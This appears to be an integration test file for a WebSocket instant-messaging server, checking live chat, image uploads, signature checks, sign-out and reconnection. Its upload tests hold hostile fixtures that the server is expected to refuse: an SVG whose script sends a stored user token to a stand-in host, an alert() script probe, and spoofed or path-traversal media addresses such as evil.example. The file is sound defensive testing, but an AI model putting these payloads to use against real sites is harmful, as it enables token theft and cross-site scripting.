/*
 * Runs the IM stack end to end: a real server listens on a loopback port and real sockets talk to
 * it. One app serves the first group of tests and is reset after each of them, while the
 * reconnection test starts two servers of its own, one after the other. Tests usually connect a
 * client, log it in, send something, then poll the arrays its listeners fill. Bare sockets take
 * over where a test must control the exact frame, and the control routes act on the server from
 * outside any client.
 */
import fs from 'node:fs';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import type { FastifyInstance } from 'fastify';
import WebSocket from 'ws';
import { ImClient } from '../../src/platform/im/im_client';
import { ImCode, type ImConnectionListener, type ImMessage } from '../../src/platform/im/types';
import { WsTransport, type SocketFactory } from '../../src/platform/im/ws_transport';
import { buildServer } from '../app';
import { issueImUserSig } from './user_sig';
import { imServerConfig } from './im_config';
import { SEED_PASSWORD } from '../seed/users';

let app: FastifyInstance;
let base: string;
/**
 * Holds the clients still to be disposed; both connect and the reconnection test add to it, so a
 * test that fails halfway still leaves nothing connected.
 */
const clients: ImClient[] = [];

// Port 0 lets the system pick a free port, so base is known only after listen. Code that runs
// while tests are being declared, such as the it.each tables, can't use it.
beforeAll(async () => {
  app = await buildServer({ testMode: true, distDir: '/nonexistent' });
  await app.listen({ port: 0, host: '127.0.0.1' });
  base = `http://127.0.0.1:${(app.server.address() as AddressInfo).port}`;
});

// splice(0) empties the list as it hands over its contents, so the next test starts with none. The
// reset matters because tests reuse users such as 10001 and expect exact unread counts.
afterEach(async () => {
  for (const c of clients.splice(0)) c.dispose();
  await app.inject({ method: 'POST', url: '/__test/reset' });
});

afterAll(async () => {
  await app.close();
});

/**
 * Polls every 10 ms, with the first check made at once. Only undefined means "not yet": false, 0
 * or null would end the wait, which is why callers turn a condition into true or undefined.
 */
function until<T>(check: () => T | undefined, ms = 3000): Promise<T> {
  const start = Date.now();
  return new Promise((resolve, reject) => {
    const tick = () => {
      const v = check();
      if (v !== undefined) return resolve(v);
      if (Date.now() - start > ms) return reject(new Error('timed out'));
      setTimeout(tick, 10);
    };
    tick();
  });
}

/**
 * Returns a client that is initialised but not signed in. The two arrays are live: listeners keep
 * adding to them after the return, so tests can poll them.
 */
async function connect(listener: ImConnectionListener = {}) {
  const client = new ImClient(
    new WsTransport({
      url: `${base.replace('http', 'ws')}/im/ws`,
      mediaBase: base,
      socket: WebSocket as unknown as SocketFactory,
    }),
  );
  clients.push(client);
  const received: ImMessage[] = [];
  const totals: number[] = [];
  client.messageManager.addAdvancedMsgListener({ onRecvNewMessage: (m) => received.push(m) });
  client.conversationManager.addConversationListener({
    onTotalUnreadMessageCountChanged: (n) => totals.push(n),
  });
  expect(await client.init({ sdkAppID: imServerConfig().appID, listener, onCallback: () => undefined })).toBe(
    true,
  );
  return { client, received, totals };
}

/**
 * inject enters the routes of the same app without a network connection, so a control call affects
 * clients connected over real sockets.
 */
async function control(method: 'GET' | 'POST', url: string, payload?: object) {
  return (await app.inject({ method, url, payload })).json();
}

/**
 * Sending takes two steps: creating a message yields an id, and sendMessage refers to that id. A
 * failed creation would throw here instead of returning a code.
 */
async function sendText(client: ImClient, text: string, receiver: string) {
  const created = await client.messageManager.createTextMessage(text);
  return client.messageManager.sendMessage({ id: created.data!.id, receiver, groupID: '' });
}

describe('IM over the WebSocket', () => {
  it('lets two signed-in clients chat live, with unread counts', async () => {
    const a = await connect();
    const b = await connect();
    expect((await a.client.login('10001', issueImUserSig('10001'))).code).toBe(0);
    // The signature is issued for the number 10002 but used with the string '10002'; both forms
    // must yield a valid one.
    expect((await b.client.login('10002', issueImUserSig(10002))).code).toBe(0);

    expect((await sendText(a.client, '今晚有空吗？', '10002')).code).toBe(0);
    const got = await until(() => b.received[0]);
    // On the receiving side userID names the other party of the chat, so here it equals the
    // sender.
    expect(got).toMatchObject({
      sender: '10001',
      userID: '10001',
      isSelf: false,
      textElem: { text: '今晚有空吗？' },
    });
    // Checks the latest total, not the first, because the count arrives as its own event and may
    // come after the message.
    await until(() => (b.totals.at(-1) === 1 ? true : undefined));
    const conv = await b.client.conversationManager.getConversation('c2c_10001');
    expect(conv.data).toMatchObject({ unreadCount: 1, lastMessage: { textElem: { text: '今晚有空吗？' } } });

    // Expecting the reply at a.received[0] also shows that A's own earlier message was not
    // reported to A as new.
    expect((await sendText(b.client, '有的', '10001')).code).toBe(0);
    expect((await until(() => a.received[0])).textElem!.text).toBe('有的');
  });

  it('shares a picture through the server so the other side can load it', async () => {
    const a = await connect();
    const b = await connect();
    await a.client.login('10001', issueImUserSig('10001'));
    await b.client.login('10002', issueImUserSig('10002'));
    // Sixteen bytes are enough, since the upload looks at the declared type and the size.
    const png = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
    const created = await a.client.messageManager.createImageMessage(
      `data:image/png;base64,${png.toString('base64')}`,
    );
    const sent = await a.client.messageManager.sendMessage({
      id: created.data!.id,
      receiver: '10002',
      groupID: '',
    });
    expect(sent.code).toBe(0);

    // The host answers an upload with a path such as /im/media/ plus an id; the receiver must see
    // it as a full address on the server.
    const url = (await until(() => b.received[0])).imageElem!.imageList[0].url;
    expect(url.startsWith(`${base}/im/media/`)).toBe(true);
    const res = await fetch(url);
    expect(res.headers.get('content-type')).toBe('image/png');
    expect(Buffer.from(await res.arrayBuffer())).toEqual(png);
  });

  it('refuses a bad signature and a message in someone else’s name', async () => {
    const a = await connect();
    // The signature belongs to 10002, so it can't sign in 10001.
    expect((await a.client.login('10001', issueImUserSig('10002'))).code).toBe(ImCode.USER_SIG_INVALID);

    // A bare socket lets the test write the sender field itself.
    const ws = new WebSocket(`${base.replace('http', 'ws')}/im/ws`);
    const answers: { id: number; result: { code: number; desc: string } }[] = [];
    ws.on('message', (d) => {
      const f = JSON.parse(String(d));
      // Frames with an id answer a request; pushed events have none and would upset the count.
      if ('id' in f) answers.push(f);
    });
    // The ws library throws if send is called while the socket is still connecting.
    await new Promise((r) => ws.once('open', r));
    // The three frames go out without waiting. The host answers each within its message handler,
    // so login takes effect before the next two and the answers keep the order 1, 2, 3.
    ws.send(
      JSON.stringify({
        id: 1,
        op: 'login',
        args: { userID: '10003', userSig: issueImUserSig('10003'), sdkAppID: imServerConfig().appID },
      }),
    );
    ws.send(
      JSON.stringify({
        id: 2,
        op: 'sendMessage',
        args: {
          message: { elemType: 1, textElem: { text: '冒名' }, sender: '10001' },
          receiver: '10002',
          groupID: '',
        },
      }),
    );
    // The type is checked before the data is decoded, so the refusal comes from text/html alone.
    ws.send(JSON.stringify({ id: 3, op: 'uploadMedia', args: { mime: 'text/html', data: 'PGgxPg==' } }));
    await until(() => (answers.length === 3 ? true : undefined));
    ws.close();
    expect(answers.map((x) => x.result.code)).toEqual([0, ImCode.INVALID_PARAMETERS, ImCode.UPLOAD_FAILED]);
  });

  /** One upload over a bare socket of a signed-in user: the answer, and the stored file as served. */
  async function uploadRaw(mime: string, bytes: Buffer) {
    const ws = new WebSocket(`${base.replace('http', 'ws')}/im/ws`);
    const answers: { id: number; result: { code: number; data?: { url: string } } }[] = [];
    ws.on('message', (d) => {
      const f = JSON.parse(String(d));
      if ('id' in f) answers.push(f);
    });
    await new Promise((r) => ws.once('open', r));
    const sig = issueImUserSig('10003');
    ws.send(
      JSON.stringify({
        id: 1,
        op: 'login',
        args: { userID: '10003', userSig: sig, sdkAppID: imServerConfig().appID },
      }),
    );
    ws.send(JSON.stringify({ id: 2, op: 'uploadMedia', args: { mime, data: bytes.toString('base64') } }));
    // The login result isn't checked here; had it failed, the upload would answer NOT_LOGGED_IN
    // and the caller's check of the code would fail.
    await until(() => (answers.length === 2 ? true : undefined));
    ws.close();
    const result = answers[1].result;
    // A refusal carries no data, so served stays null; otherwise the url is a path and needs base
    // in front.
    const served = result.data ? await fetch(base + result.data.url) : null;
    return { code: result.code, served };
  }

  const SCRIPTED_SVG = Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?"+localStorage.userToken)</script></svg>',
  );

  // The upper-case row works because the host lower-cases the type before looking it up. The last
  // two rows show that the whole name must match: starting with image/ or video/ is not enough.
  it.each([
    ['image/svg+xml', SCRIPTED_SVG],
    ['IMAGE/SVG+XML', SCRIPTED_SVG],
    ['text/html', Buffer.from('<script>alert(1)</script>')],
    ['application/xhtml+xml', Buffer.from('<html/>')],
    ['image/svg', SCRIPTED_SVG],
    ['video/x-anything', Buffer.from('<html/>')],
  ])('refuses chat media of type %s', async (mime, bytes) => {
    const { code, served } = await uploadRaw(mime, bytes);
    expect(code).toBe(ImCode.UPLOAD_FAILED);
    expect(served).toBeNull();
  });

  it.each([
    ['image/png', Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex')],
    ['audio/webm', Buffer.from('1a45dfa3', 'hex')],
    ['video/mp4', Buffer.from('0000001866747970', 'hex')],
  ])('serves chat media of type %s as itself, never as a page', async (mime, bytes) => {
    const { code, served } = await uploadRaw(mime, bytes);
    expect(code).toBe(0);
    expect(served!.headers.get('content-type')).toBe(mime);
    expect(served!.headers.get('x-content-type-options')).toBe('nosniff');
    expect(served!.headers.get('content-security-policy')).toBe("sandbox; default-src 'none'");
    // Without this header a browser may show the file in place instead of downloading it.
    expect(served!.headers.get('content-disposition')).toBeNull();
  });

  it('takes only its own media addresses in a message', async () => {
    const a = await connect();
    await a.client.login('10001', issueImUserSig('10001'));
    const send = async (path: string) => {
      const created = await a.client.messageManager.createImageMessage(path);
      return (
        await a.client.messageManager.sendMessage({ id: created.data!.id, receiver: '10002', groupID: '' })
      ).code;
    };
    // Each address fails for its own reason: another origin; base followed by @ instead of a
    // slash, which makes evil.example the host; a well-formed id under which nothing is stored;
    // and a path containing "..".
    for (const foreign of [
      'https://evil.example/p.png',
      `${base}@evil.example/p.png`,
      `${base}/im/media/000000000000000000000000`,
      `${base}/seed-media/../h5/x`,
    ]) {
      // Comparing pairs puts the address in the failure message, so the failing entry is visible.
      expect([foreign, await send(foreign)]).toEqual([foreign, ImCode.INVALID_PARAMETERS]);
    }
    expect(await send(`${base}/seed-media/picture/1.svg?width=10&height=10`)).toBe(0);
  });

  it('ends the chat signature of a session at sign-out', async () => {
    const login = await (
      await fetch(`${base}/auth/login?auth_identify=13800138001&auth_password=${SEED_PASSWORD}`, {
        method: 'POST',
      })
    ).json();
    const sig = login.data.im_tencent_sign;
    const a = await connect();
    expect((await a.client.login('10001', sig)).code).toBe(0);
    // Leaving the chat comes first, then the session itself is signed out; the same signature that
    // gave 0 above must be refused afterwards.
    await a.client.logout();
    await fetch(`${base}/auth/logout`, {
      method: 'POST',
      headers: { authorization: `Bearer ${login.data.token}` },
    });
    const b = await connect();
    expect((await b.client.login('10001', sig)).code).toBe(ImCode.USER_SIG_INVALID);
  });

  it('offers test controls: a message from another user, an injected failure, a kick and the state', async () => {
    const kicked: string[] = [];
    const a = await connect({ onKickedOffline: () => kicked.push('kicked') });
    await a.client.login('10001', (await control('POST', '/__test/im/sign', { userID: '10001' })).userSig);

    expect(
      await control('POST', '/__test/im/send', { from: '20001', to: '10001', text: '您好，我是李医生' }),
    ).toMatchObject({ ok: true });
    expect(await until(() => a.received[0])).toMatchObject({
      sender: '20001',
      textElem: { text: '您好，我是李医生' },
    });

    await control('POST', '/__test/im/fail', { op: 'sendMessage', code: 10017, desc: 'muted' });
    // The injected code and text must reach the caller unchanged.
    expect(await sendText(a.client, '在吗', '20001')).toEqual({ code: 10017, desc: 'muted' });

    const state = await control('GET', '/__test/im/state?userID=10001');
    expect(state).toMatchObject({ online: true, totalUnread: 1 });
    expect(state.conversations[0]).toMatchObject({ conversationID: 'c2c_20001', unreadCount: 1 });

    expect(await control('POST', '/__test/im/kick', { userID: '10001' })).toEqual({ ok: true });
    // The kick reaches the client over its socket, separately from the control answer, so the test
    // waits for the listener.
    await until(() => kicked[0]);
    expect((await a.client.conversationManager.getTotalUnreadMessageCount()).code).toBe(ImCode.NOT_LOGGED_IN);
  });
});

describe('reconnection', () => {
  it('signs in again by itself when the server comes back, and hears new messages', async () => {
    // The restarted server keeps its signing key in the same data folder.
    const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'qihe-im-'));
    const first = await buildServer({ testMode: true, distDir: '/nonexistent', dataDir });
    await first.listen({ port: 0, host: '127.0.0.1' });
    // The second server must reuse this port, because the client's address is fixed when it is
    // created.
    const port = (first.server.address() as AddressInfo).port;
    const url = `ws://127.0.0.1:${port}/im/ws`;
    const events: string[] = [];
    const client = new ImClient(
      new WsTransport({
        url,
        mediaBase: `http://127.0.0.1:${port}`,
        socket: WebSocket as unknown as SocketFactory,
        maxBackoffMs: 100,
      }),
    );
    clients.push(client);
    const received: ImMessage[] = [];
    client.messageManager.addAdvancedMsgListener({ onRecvNewMessage: (m) => received.push(m) });
    await client.init({
      sdkAppID: imServerConfig().appID,
      listener: {
        onConnectSuccess: () => events.push('connected'),
        onConnectFailed: () => events.push('failed'),
      },
      onCallback: () => undefined,
    });
    expect((await client.login('10001', issueImUserSig('10001'))).code).toBe(0);

    await first.close();
    await until(() => (events.includes('failed') ? true : undefined));
    // A request made while the server is down gets a result code instead of waiting for the
    // connection.
    expect((await client.conversationManager.getTotalUnreadMessageCount()).code).toBe(
      ImCode.NETWORK_UNAVAILABLE,
    );

    const second = await buildServer({ testMode: true, distDir: '/nonexistent', dataDir });
    await second.listen({ port, host: '127.0.0.1' });
    try {
      // Nothing in the test logs in again; the client has to do so before the message is sent, so
      // that it arrives live.
      await until(() => (second.im.engine.isOnline('10001') ? true : undefined), 5000);
      second.im.engine.sendAs('10002', { receiver: '10001' }, { elemType: 1, textElem: { text: '回来了' } });
      expect((await until(() => received[0])).textElem!.text).toBe('回来了');
      // One success comes from the first server and at least one from the second.
      expect(events.filter((e) => e === 'connected').length).toBeGreaterThanOrEqual(2);
    } finally {
      // The client goes first so it doesn't start retrying when the server closes. It is still in
      // clients, so afterEach disposes it a second time.
      client.dispose();
      await second.close();
      fs.rmSync(dataDir, { recursive: true, force: true });
    }
  });
});
